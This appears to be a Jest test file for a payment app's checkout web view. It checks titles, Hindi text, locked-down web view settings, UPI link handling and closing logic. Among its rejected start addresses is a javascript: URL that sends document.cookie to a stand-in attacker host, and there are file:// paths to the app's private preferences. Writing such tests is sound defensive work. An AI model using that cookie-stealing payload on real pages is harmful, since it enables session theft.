import { act, fireEvent, screen, waitFor } from '@testing-library/react-native'
import { Linking } from 'react-native'

import { navigationRef } from '../../../app/RootNavigator'
import { setLanguage } from '../../../i18n'
import BackHandler from '../../../test/mocks/backHandler'
import { renderApp, rootRoutes } from '../../../test/renderApp'
import { seedSession } from '../../../test/seed'
import { createStubServer, type Reply } from '../../../test/stubServer'
import { settle } from '../../../test/timers'

/**
 * One server runs for the whole file and is reset before each test; openCheckout then registers
 * the routes again through serve.
 */
const server = createStubServer()
beforeAll(() => server.listen())
beforeEach(() => server.reset())

const USER = { id: 1, username: 'Asha', balance: 0, bonus_balance: 0, total_balance: 0 }
const CHECKOUT = 'https://pay.plumora.in/checkout/abc'
/**
 * An address that ends the payment: the screen closes on it, while CHECKOUT is one that it loads.
 */
const SUCCESS = 'https://pay.plumora.in/wallet/payment/success?ref=abc'

/**
 * Replaced so that no link leaves the test. It succeeds by default, and a test that wants a phone
 * without a fitting app overrides a single call.
 */
const openURL = jest.spyOn(Linking, 'openURL')
beforeEach(() => openURL.mockResolvedValue(true))

function serve() {
  server.route('GET /me', { body: { user: USER } })
  server.route('GET /wallet', { body: { balance: 500, bonus_balance: 25 } })
  server.route('GET /referral', { body: {} })
  server.route('GET /notifications', { body: { notifications: [], unread_count: 0 } })
}

/**
 * Start-up requests are counted too, so the tests compare against a number taken after the
 * checkout has opened.
 */
const walletCalls = () => server.received.filter((r) => r.path === '/wallet').length

let listenersBefore = 0

/** The start-up's user reply, the home tab's focus refresh and the loads they start have landed. */
async function startupSettled() {
  await waitFor(() => expect(server.received.some((r) => r.path === '/notifications')).toBe(true))
  await settle()
}

/** Signed in on the main tabs, then the checkout opened above them. */
async function openCheckout(params: { url: string; title?: string }) {
  // The order matters: routes and session must be in place before the app renders, because
  // start-up uses both. The listeners are counted after start-up and before navigating, so the
  // number leaves out the checkout's own back listener.
  serve()
  await seedSession(USER, 'tok', '1234')
  renderApp()
  await waitFor(() => expect(screen.getByTestId('home-screen')).toBeOnTheScreen(), {
    timeout: 3000,
  })
  await startupSettled()
  listenersBefore = BackHandler.listenerCount()
  act(() => navigationRef.navigate('PayWeb', params))
  await waitFor(() => expect(screen.getByTestId('pay-web-screen')).toBeOnTheScreen())
}

/** The web view's props (react-native-webview is a prop-keeping View under Jest). */
const view = () => screen.getByTestId('pay-web-view').props

/**
 * The view has closed back to the main tabs. Its wallet refresh replaced the user record, which
 * reloads the notifications: that reply lands inside the test.
 */
async function closed() {
  await waitFor(() => expect(rootRoutes()).toEqual(['MainTabs']))
  await settle()
}

/** Holds the next wallet refreshes until the test answers them. */
function holdWallet() {
  // Each request leaves its resolver here and stays open. The returned function waits for at least
  // one, then gives the same reply to all that are waiting. The route stays in place, so a later
  // request is held as well and gets no reply unless the function is called again.
  const answers: ((reply: Reply) => void)[] = []
  server.route('GET /wallet', () => new Promise<Reply>((resolve) => answers.push(resolve)))
  return async (reply: Reply) => {
    await waitFor(() => expect(answers.length).toBeGreaterThan(0))
    await act(async () => answers.forEach((answer) => answer(reply)))
  }
}

describe('the top bar and the page', () => {
  // The screen falls back with ||, so an empty title gets the default just as a missing one does.
  test.each([
    [undefined, 'Complete payment'],
    ['', 'Complete payment'],
    ['UPI Payment', 'UPI Payment'],
  ])('title %p reads %s', async (title, shown) => {
    await openCheckout({ url: CHECKOUT, title })
    expect(screen.getByRole('header', { name: shown })).toBeOnTheScreen()
    expect(screen.getByRole('button', { name: 'Close' })).toBeOnTheScreen()
  })

  test('the page gets the address alone, in a view that cannot reach files or other windows', async () => {
    await openCheckout({ url: CHECKOUT })
    const props = view()
    expect(props.source).toEqual({ uri: CHECKOUT }) // no headers: the token stays with the app
    expect(props.injectedJavaScript).toBeUndefined()
    expect(props.injectedJavaScriptBeforeContentLoaded).toBeUndefined()
    // The '*' whitelist lets every address reach the request handler. With a narrower one,
    // react-native-webview would itself pass an address outside the list to the phone, before the
    // screen's rules could judge it.
    expect(props).toMatchObject({
      originWhitelist: ['*'],
      setSupportMultipleWindows: false,
      allowsBackForwardNavigationGestures: false,
      allowFileAccess: false,
      allowFileAccessFromFileURLs: false,
      allowUniversalAccessFromFileURLs: false,
      mixedContentMode: 'never',
      sharedCookiesEnabled: false,
    })
  })

  test('the overlay follows the loads; a page that fails to load keeps it', async () => {
    await openCheckout({ url: CHECKOUT })
    const overlay = () => screen.queryByTestId('pay-web-loading')
    expect(overlay()).toBeOnTheScreen()
    act(() => view().onLoadEnd({ nativeEvent: { url: CHECKOUT } }))
    expect(overlay()).not.toBeOnTheScreen()
    act(() => view().onLoadStart({ nativeEvent: { url: CHECKOUT } }))
    expect(overlay()).toBeOnTheScreen()
    // A failed load reports its end as well. Both events are sent in that order, because the end
    // on its own would take the overlay away and uncover the failed page.
    act(() => {
      view().onError({ nativeEvent: { code: -2, url: CHECKOUT }, preventDefault: jest.fn() })
      view().onLoadEnd({ nativeEvent: { url: CHECKOUT } })
    })
    expect(overlay()).toBeOnTheScreen()
    expect(screen.getByRole('button', { name: 'Close' })).toBeOnTheScreen()
  })
})

describe('in Hindi', () => {
  test('the fallback title and the close button; a switch to English redraws both', async () => {
    await openCheckout({ url: CHECKOUT })
    await act(() => setLanguage('hi'))
    expect(screen.getByRole('header', { name: 'भुगतान पूरा करें' })).toBeOnTheScreen()
    expect(screen.getByRole('button', { name: 'बंद करें' })).toBeOnTheScreen()
    await act(() => setLanguage('en'))
    expect(screen.getByRole('header', { name: 'Complete payment' })).toBeOnTheScreen()
    expect(screen.getByRole('button', { name: 'Close' })).toBeOnTheScreen()
  })
})

describe('addresses the page reaches', () => {
  test('a payment-app link is handed to the phone as received and not loaded; a failure is ignored', async () => {
    await openCheckout({ url: CHECKOUT })
    openURL.mockRejectedValueOnce(new Error('No app'))
    let answer: boolean | undefined
    act(() => {
      answer = view().onShouldStartLoadWithRequest({ url: 'UPI://pay?pa=Shop@Bank&am=500' })
    })
    expect(answer).toBe(false)
    expect(openURL).toHaveBeenCalledWith('UPI://pay?pa=Shop@Bank&am=500')
    // also when the view reports the link as where it is
    act(() => view().onNavigationStateChange({ url: 'upi://pay?pa=x' }))
    expect(openURL).toHaveBeenCalledTimes(2)
    await settle()
    expect(screen.getByTestId('pay-web-screen')).toBeOnTheScreen()
  })

  test('a page address loads; a refused scheme neither loads nor goes to the phone', async () => {
    await openCheckout({ url: CHECKOUT })
    expect(view().onShouldStartLoadWithRequest({ url: `${CHECKOUT}/step-2` })).toBe(true)
    expect(view().onShouldStartLoadWithRequest({ url: 'file:///data/local/x' })).toBe(false)
    expect(view().onShouldStartLoadWithRequest({ url: 'javascript:alert(1)' })).toBe(false)
    // A page address is the view's own business and a refused one is dropped, so neither of them
    // may reach Linking.
    expect(openURL).not.toHaveBeenCalled()
  })

  test('a result address requested is refused; the wallet refreshes once and the view closes', async () => {
    await openCheckout({ url: CHECKOUT })
    const before = walletCalls()
    let answer: boolean | undefined
    // Both reports arrive before the wallet has answered. The first starts the close and the
    // second finds it already under way, so only one refresh is sent.
    act(() => {
      answer = view().onShouldStartLoadWithRequest({ url: SUCCESS })
      view().onNavigationStateChange({ url: SUCCESS, loading: true }) // reported twice
    })
    expect(answer).toBe(false)
    await closed()
    expect(walletCalls()).toBe(before + 2) // the view's one refresh, then the home tab's on focus
  })

  test('a result address reached by a redirect closes the view too, also when the refresh fails', async () => {
    await openCheckout({ url: CHECKOUT })
    // Set after the checkout has opened, so start-up still got a good reply and only the refreshes
    // from here on fail.
    server.route('GET /wallet', { status: 500, body: '' })
    // Only the address change is reported, as with a redirect that never asks first, so the close
    // has to come from this handler alone.
    act(() => view().onNavigationStateChange({ url: 'https://pay.plumora.in/wallet?status=ok' }))
    await closed()
  })
})

describe('closing', () => {
  test('two presses of back during the refresh: one refresh, one step back', async () => {
    await openCheckout({ url: CHECKOUT })
    const answer = holdWallet()
    const before = walletCalls()
    // True means a listener took the press. It has to be true the second time as well, or the
    // press would fall through to the app's default and leave the app.
    expect(BackHandler.mockPressBack()).toBe(true)
    expect(BackHandler.mockPressBack()).toBe(true)
    // The third attempt to close while the first one's refresh is still held. Each extra one would
    // add a request and a step back if it were not ignored.
    fireEvent.press(screen.getByRole('button', { name: 'Close' }))
    await answer({ body: { balance: 500 } })
    await closed()
    expect(walletCalls()).toBe(before + 2) // the view's one refresh, then the home tab's on focus
    expect(BackHandler.exitApp).not.toHaveBeenCalled()
    expect(BackHandler.listenerCount()).toBe(listenersBefore) // the listener went with the screen
  })

  test('the screen stays while the refresh runs', async () => {
    await openCheckout({ url: CHECKOUT })
    const answer = holdWallet()
    fireEvent.press(screen.getByRole('button', { name: 'Close' }))
    await settle()
    expect(rootRoutes()).toEqual(['MainTabs', 'PayWeb'])
    await answer({ body: {} })
    await closed()
  })

  test('a checkout left another way while its refresh runs does not close the next one', async () => {
    await openCheckout({ url: CHECKOUT })
    const answer = holdWallet()
    fireEvent.press(screen.getByRole('button', { name: 'Close' }))
    act(() => navigationRef.goBack()) // the route's own gesture
    act(() => navigationRef.navigate('PayWeb', { url: `${CHECKOUT}-2` }))
    await waitFor(() => expect(rootRoutes()).toEqual(['MainTabs', 'PayWeb']))
    await answer({ body: {} })
    await settle()
    expect(rootRoutes()).toEqual(['MainTabs', 'PayWeb'])
    expect(view().source).toEqual({ uri: `${CHECKOUT}-2` })
  })

  test('with nothing to go back to, the main tabs take the checkout’s place', async () => {
    await openCheckout({ url: CHECKOUT })
    // Makes the checkout the only route, so canGoBack is false and the screen has to replace
    // itself instead of going back.
    act(() =>
      navigationRef.reset({ index: 0, routes: [{ name: 'PayWeb', params: { url: CHECKOUT } }] }),
    )
    await waitFor(() => expect(rootRoutes()).toEqual(['PayWeb']))
    expect(BackHandler.mockPressBack()).toBe(true)
    await closed()
    expect(navigationRef.getCurrentRoute()?.name).toBe('Home')
    // A checkout left beneath the tabs would keep its listener and swallow later presses, which
    // would show here as a count above the starting one.
    expect(BackHandler.listenerCount()).toBe(listenersBefore)
  })
})

describe('the start address', () => {
  // None of these is judged as one to load, so the web view is not rendered and the loading
  // overlay starts switched off. The close button remains as the way out.
  test.each([
    ['javascript:fetch("https://evil.example/?t="+document.cookie)'],
    ['file:///data/data/com.plumora.app/shared_prefs/x.xml'],
    ['content://com.plumora.app/files'],
    ['data:text/html,<h1>Pay</h1>'],
    [''],
  ])('%s is never given to the view: the close button, no page', async (url) => {
    await openCheckout({ url })
    expect(screen.queryByTestId('pay-web-view')).not.toBeOnTheScreen()
    expect(screen.queryByTestId('pay-web-loading')).not.toBeOnTheScreen()
    expect(openURL).not.toHaveBeenCalled()
    expect(screen.getByRole('button', { name: 'Close' })).toBeOnTheScreen()
  })

  // No request handler runs for a start address, so the link is passed on by the effect that runs
  // when the screen mounts.
  test('a payment-app link as the start goes to the phone, with no page', async () => {
    await openCheckout({ url: 'upi://pay?pa=shop@bank&am=500' })
    expect(openURL).toHaveBeenCalledWith('upi://pay?pa=shop@bank&am=500')
    expect(screen.queryByTestId('pay-web-view')).not.toBeOnTheScreen()
  })

  test('a result address as the start closes at once', async () => {
    // Nothing is pressed and no view reports anything: the mount effect alone refreshes the wallet
    // and closes.
    await openCheckout({ url: SUCCESS })
    await closed()
  })
})
